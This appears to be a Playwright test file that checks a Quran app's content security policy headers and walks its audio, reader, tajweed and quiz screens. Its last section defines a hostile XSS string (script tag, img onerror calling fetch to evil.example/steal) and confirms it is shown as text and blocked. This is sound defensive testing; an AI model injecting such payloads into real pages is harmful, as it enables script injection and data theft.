import { readFileSync } from 'node:fs';
import { test as base, expect, type Page } from '@playwright/test';
import { homeTile, openHome, openTile, topPage } from './support/app';
import { audioState, editCatalogue, openHomeCached, openSurah, playButton, row, tab, timeText, trackAudio } from './support/audio';
import { openMenuEntry, searchDialog, showBars, waitForReader } from './support/reading';
import { openTafsirFromReader } from './support/tafsir';
import { expectPageDrawn, openBook } from './support/tajweed';
import { progressText, recordSharedPictures, sharedPictures } from './support/quiz';
import { startPolicyServer, type PolicyServer } from './support/policy_server';
import { shownText } from '../src/core/utils/shown_text';

/** What the policy refused while a test ran: the page's violation events and the console's reports (workers' too). */
interface Refusals {
  /**
   * Console reports arrive here while the test runs; the page's violation events are added only
   * after the test body, so a test that needs those sooner reads window.__refused itself.
   */
  list: string[];
  /** Refusals are what the test is about: the guard records them and does not fail the test. */
  expected: () => void;
}

/**
 * Tests in this file must use this extended test: with Playwright's own they would lose both the
 * policy server and the guard. The second type argument holds worker-scoped fixtures, the first
 * those made anew for each test.
 */
const test = base.extend<{ refusals: Refusals }, { policyServer: PolicyServer }>({
  policyServer: [
    // Playwright reads a fixture's dependencies from its first parameter: this one has none.
    // eslint-disable-next-line no-empty-pattern
    async ({}, use) => {
      // What follows use() is teardown, so one server serves the tests of a worker and closes when
      // that worker is done.
      const server = await startPolicyServer();
      await use(server);
      await server.close();
    },
    { scope: 'worker' },
  ],
  // Points relative addresses at the policy server, so that the pages opened by the helpers get
  // its headers.
  baseURL: async ({ policyServer }, use) => use(policyServer.url),
  refusals: [
    async ({ page }, use) => {
      const list: string[] = [];
      // Read only after the test body, so expected() may be called at any moment of the test.
      let expected = false;
      // An init script runs before the page's own scripts, so refusals during start-up are caught
      // too. It runs again at each full load and starts a fresh array; the console reports are
      // kept outside the page and outlive a reload.
      await page.addInitScript(() => {
        const seen: string[] = [];
        (window as unknown as { __refused: string[] }).__refused = seen;
        // The directive must stay the first word of the entry: the last test splits on spaces and
        // keeps that word, so "script-src-elem refused inline (...)" counts as script-src-elem.
        document.addEventListener('securitypolicyviolation', (e) =>
          seen.push(`${e.effectiveDirective} refused ${e.blockedURI || 'inline'} (${e.sourceFile}:${e.lineNumber})`),
        );
      });
      const report = (text: string) => {
        if (/Content Security Policy|Refused to/i.test(text)) list.push(text);
      };
      // The violation listener sits on the document and cannot hear workers, so their console
      // messages stand in for it. All three listeners have to be attached before use() hands over
      // the page.
      page.on('console', (m) => report(m.text()));
      page.on('worker', (w) => w.on('console', (m) => report(m.text())));
      page.context().on('serviceworker', (w) => w.on('console', (m) => report(m.text())));
      await use({ list, expected: () => (expected = true) });
      // A page that is already closed, or one where the init script never ran, yields an empty
      // list here, and the console reports still decide.
      const events = await page.evaluate(() => (window as unknown as { __refused?: string[] }).__refused ?? []).catch(() => []);
      list.push(...events);
      if (!expected) expect(list, 'the policy refused something the app needs').toEqual([]);
    },
    { auto: true },
  ],
});

/**
 * Checking the address after each step keeps a run of several backs from outpacing the router.
 */
const back = async (page: Page, path: RegExp) => {
  await page.goBack();
  await expect(page).toHaveURL(path);
};

const shot = (page: Page, name: string) => page.screenshot({ path: `test-results/csp-${name}.png` });

test.describe('content security policy, served as the hosting config sends it', () => {
  test('the page carries the policy and every response the headers', async ({ page, policyServer }) => {
    // This request is made outside the page, so it shows the headers as sent. A route inside the
    // app is asked for, not the root, since the headers have to come with those answers too.
    const answer = await page.request.get(`${policyServer.url}/audios`);
    const headers = answer.headers();
    expect(headers['content-security-policy']).toContain("frame-ancestors 'none'");
    expect(headers['x-content-type-options']).toBe('nosniff');
    expect(headers['referrer-policy']).toBe('strict-origin-when-cross-origin');
    await openHome(page);
    // A header of "A; frame-ancestors 'none'" must leave exactly "A" in the meta tag. The text
    // taken out includes the leading semicolon, so that directive may not come first in the
    // header.
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    // The same policy, less what only a header may carry.
    expect(meta).toBe(headers['content-security-policy']!.replace("; frame-ancestors 'none'", ''));
  });

  test('home, its drawer, the five audio tabs, the search, a set, and the player of a surah, a station and a tafsir', async ({ page }) => {
    await openHome(page);
    await expect(topPage(page).locator('img').first()).toBeVisible();
    await topPage(page).getByRole('button', { name: 'القائمة' }).click();
    await expect(page.getByText('مشاركة التطبيق')).toBeVisible();
    await shot(page, 'drawer');
    // A menu still sliding in ignores the key that would close it: it counts as open once it stands.
    await expect
      .poll(() => page.locator('ion-menu').evaluate((m) => (m as HTMLElement & { isOpen(): Promise<boolean> }).isOpen()))
      .toBe(true);
    await page.keyboard.press('Escape');
    await expect(page.getByText('مشاركة التطبيق')).toBeHidden();

    await openTile(page, 'الصوتيات', '/audios');
    await expect(topPage(page).locator('.vq-reciters-list')).toBeVisible();
    // Each tab is paired with a row that proves its content loaded. Favourites has null because
    // nothing in this test marks one. The all-reciters tab comes last, so that its list is on
    // screen when openSurah looks for a reciter.
    for (const [name, content] of [
      ['أبرز القراء', 'سعد الغامدي'],
      ['قرائي المفضلين', null],
      ['الإذاعات', 'إذاعة القرآن الكريم'],
      ['تفسير الطبري', 'تفسير سورة يس'],
      ['كل القراء', 'أحمد نعينع'],
    ] as const) {
      await tab(page, name).click();
      await expect(tab(page, name)).toHaveAttribute('aria-selected', 'true');
      if (content) await expect(row(page, content)).toBeVisible();
    }

    await openSurah(page, 'أحمد نعينع', 'حفص عن عاصم - مجود', 'الفاتحة');
    await playButton(page).click();
    // The clock leaves 00:00 only once sound really plays, which a refused media source would
    // prevent.
    await expect(timeText(page)).not.toHaveText(/^00:00 \//);
    await shot(page, 'player');
    await playButton(page).click();
    // Three steps unwind the way in: player to set, set to reciter, reciter to the audio home.
    await back(page, /\/moshaf\/\d+$/);
    await back(page, /\/audios\/reciter\/\d+$/);
    await back(page, /\/audios$/);
    await topPage(page).getByRole('button', { name: 'التحميلات', exact: true }).click();
    await expect(page).toHaveURL(/\/audios\/downloads$/);
    await back(page, /\/audios$/);

    await tab(page, 'الإذاعات').click();
    await row(page, 'إذاعة القرآن الكريم').click();
    await expect(page).toHaveURL(/\/audios\/player\?.*kind=radio/);
    await expect(topPage(page).locator('img.vq-player-art')).toBeVisible();
    await playButton(page).click();
    await expect(playButton(page)).toHaveAccessibleName('إيقاف مؤقت');
    await playButton(page).click();
    await back(page, /\/audios$/);

    await tab(page, 'تفسير الطبري').click();
    // The same title is pressed twice: this row opens the page of surah 36, and the row of that
    // name there opens the player.
    await row(page, 'تفسير سورة يس').click();
    await expect(page).toHaveURL(/\/audios\/tafsir\/36$/);
    await row(page, 'تفسير سورة يس').click();
    await expect(timeText(page)).toHaveText('00:00 / 02:30');
    await shot(page, 'tafsir-player');
    await back(page, /\/audios\/tafsir\/36$/);
    await back(page, /\/audios$/);
    await topPage(page).getByRole('button', { name: 'بحث', exact: true }).click();
    await expect(page).toHaveURL(/\/audios\/search$/);
    await topPage(page).locator('ion-input input').fill('محمد');
    await expect(topPage(page).getByRole('list', { name: 'نتائج البحث' }).getByText('محمد أيوب')).toBeVisible();
    await back(page, /\/audios$/);
  });

  test('a set on another https server streams, downloads, and its kept copy plays', async ({ page }) => {
    const SET = 'حفص عن عاصم - مجود';
    await trackAudio(page);
    // Moves set 5 to another origin, so that streaming and downloading both have to pass the
    // policy as cross-origin requests. The last path segment picks the local file to answer with:
    // 001.mp3 is read from the demo set. The allow-origin header lets the app's fetch read the
    // bytes.
    await editCatalogue(page, (c) => {
      c.moshafs_details!['5']!.server = 'https://recitations.example/sets/a';
    });
    // The foreign server, answered here: the policy decides before any request leaves the page.
    await page.route('https://recitations.example/**', (route) =>
      route.fulfill({
        contentType: 'audio/mpeg',
        headers: { 'Access-Control-Allow-Origin': '*' },
        body: readFileSync(`public/demo-cloud/audio/sets/a/${new URL(route.request().url()).pathname.split('/').pop()}`),
      }),
    );
    await openHome(page);
    await openTile(page, 'الصوتيات', '/audios');
    await openSurah(page, 'أحمد نعينع', SET, 'الفاتحة');
    await playButton(page).click();
    await expect(timeText(page)).not.toHaveText(/^00:00 \//);
    expect((await audioState(page)).src).toBe('https://recitations.example/sets/a/001.mp3');
    await playButton(page).click();
    await back(page, /\/moshaf\/\d+$/);
    await topPage(page)
      .getByRole('button', { name: `تحميل سورة يوسف-${SET}`, exact: true })
      .click();
    // The badge marks the end of the download; leaving earlier could open the downloads screen
    // before the surah is listed.
    await expect(topPage(page).getByRole('img', { name: 'محمّلة على الجهاز' })).toHaveCount(1);
    await back(page, /\/audios\/reciter\/\d+$/);
    await back(page, /\/audios$/);
    await topPage(page).getByRole('button', { name: 'التحميلات', exact: true }).click();
    await row(page, 'يوسف').click();
    await expect(page).toHaveURL(/\/audios\/player\?/);
    await playButton(page).click();
    await expect(timeText(page)).not.toHaveText(/^00:00 \//);
    // A blob address means the sound comes from the stored copy and not from the other server, so
    // the policy has to allow blob media as well.
    expect((await audioState(page)).src).toMatch(/^blob:/);
    await shot(page, 'kept-player');
  });

  test('the reader, its menu and every entry, the tafsir and the virtues', async ({ page }) => {
    await openHome(page);
    await openTile(page, 'المصحف', '/moshaf');
    await waitForReader(page);
    await showBars(page);
    await shot(page, 'reader');
    for (const [entry, path] of [
      ['فهرس السور', /\/moshaf\/surahs$/],
      ['الأجزاء', /\/moshaf\/juz$/],
      ['فضل القرآن', /\/moshaf\/virtues$/],
      ['البحث في الآيات', /\/moshaf\/search$/],
      ['العلامات', /\/moshaf\/bookmarks$/],
      ['حفظ المصحف للقراءة دون اتصال', /\/moshaf\/offline$/],
    ] as const) {
      await openMenuEntry(page, entry);
      await expect(page).toHaveURL(path);
      await expect(topPage(page).locator('ion-content')).toBeVisible();
      // Opening the search page alone would not run a query, so one is typed and a first result
      // awaited.
      if (entry === 'البحث في الآيات') {
        await topPage(page).getByRole('searchbox', { name: 'ابحث في الآيات' }).fill('الرحمن');
        await expect(topPage(page).getByRole('listitem').first()).toBeVisible();
      }
      // Every entry starts from the reader's menu, so the reader must be back and drawn before the
      // next turn.
      await back(page, /\/moshaf$/);
      await waitForReader(page);
    }
    // These entries act on the reader without leaving it, hence no address check. The night mode
    // is pressed twice, which puts it back as it was.
    await openMenuEntry(page, 'إضافة علامة');
    await openMenuEntry(page, 'الوضع الليلي');
    await openMenuEntry(page, 'الوضع الليلي');
    await openMenuEntry(page, 'البحث عن صفحة');
    await searchDialog(page).getByRole('textbox').fill('50');
    await searchDialog(page).getByRole('button', { name: 'انتقل' }).click();
    await expect(searchDialog(page)).toBeHidden();
    await openTafsirFromReader(page);
    await shot(page, 'tafsir');
  });

  test('the tajweed book, and the quiz with a shared picture', async ({ page }) => {
    // Has to be in place before the share button is pressed, since sharedPictures below reads what
    // was recorded.
    await recordSharedPictures(page);
    await openHome(page);
    await openTile(page, 'التجويد', '/tajweed');
    await openBook(page);
    await expectPageDrawn(page, 1);
    await shot(page, 'tajweed');
    await back(page, /\/tajweed$/);
    await back(page, /\/home$|\/$/);
    await expect(homeTile(page, 'اختبر نفسك')).toBeVisible();

    await openTile(page, 'اختبر نفسك', '/quiz');
    await expect(progressText(page)).toHaveText('1 / 20');
    await topPage(page).getByRole('button', { name: 'مشاركة السؤال' }).click();
    // The picture is made after the click returns, so the count is polled.
    await expect.poll(async () => (await sharedPictures(page)).length).toBe(1);
    await shot(page, 'quiz');
  });
});

test.describe('the installed app', () => {
  test.use({ serviceWorkers: 'allow' });

  test('its service worker installs and serves the screens under the same headers', async ({ page }) => {
    // The worker's own fetches (the precache, the pictures it refreshes) answer to the policy sent with sw.js:
    // a refused one fails the install, and the page is never controlled.
    await openHomeCached(page);
    await openTile(page, 'الصوتيات', '/audios');
    await expect(topPage(page).locator('.vq-reciters-list')).toBeVisible();
    await tab(page, 'الإذاعات').click();
    await row(page, 'إذاعة القرآن الكريم').click();
    await expect(topPage(page).locator('img.vq-player-art')).toBeVisible();
  });
});

test.describe('markup in the catalogue', () => {
  const HOSTILE =
    '<script>window.__ran = "script"</script><img src="https://evil.example/x.png" onerror="window.__ran = \'onerror\'; fetch(\'https://evil.example/steal\')">';

  test('a reciter named with a script and an image handler shows as text; nothing runs, nothing leaves', async ({ page, policyServer }) => {
    const hosts = new Set<string>();
    page.on('request', (r) => hosts.add(new URL(r.url()).host));
    await editCatalogue(page, (c) => {
      c.reciters!['5']!.name = `أحمد نعينع ${HOSTILE}`;
    });
    await openHome(page);
    await openTile(page, 'الصوتيات', '/audios');
    // Drawn as text, cut as every catalogue name is past its length.
    const drawn = shownText(`أحمد نعينع ${HOSTILE}`);
    await expect(row(page, drawn)).toBeVisible();
    await row(page, drawn).click();
    await expect(page).toHaveURL(/\/audios\/reciter\/5$/);
    await expect(topPage(page).getByText(drawn).first()).toBeVisible();
    await expect(page.locator('ion-router-outlet > .ion-page.ion-page-hidden')).toHaveCount(2);
    await shot(page, 'hostile-name');
    expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran)).toBeUndefined();
    expect([...hosts]).toEqual([new URL(policyServer.url).host]);
  });

  test('should markup ever reach the page, the policy keeps its script from running', async ({ page, refusals }) => {
    refusals.expected();
    await openHome(page);
    await page.evaluate((html) => document.body.insertAdjacentHTML('beforeend', `<div id="slip">${html}</div>`), HOSTILE);
    // A script element added by a script runs when the policy lets it: this one may not.
    await page.evaluate(() => {
      const s = document.createElement('script');
      s.textContent = 'window.__ran = "added script"';
      document.body.append(s);
    });
    // Each refusal is reported once per copy of the policy (meta and header): the kinds are what count.
    const refusedKinds = () =>
      page.evaluate(() => [...new Set((window as unknown as { __refused: string[] }).__refused.map((r) => r.split(' ')[0]))].sort());
    await expect.poll(refusedKinds).toEqual(['script-src-attr', 'script-src-elem']);
    expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran)).toBeUndefined();
  });
});
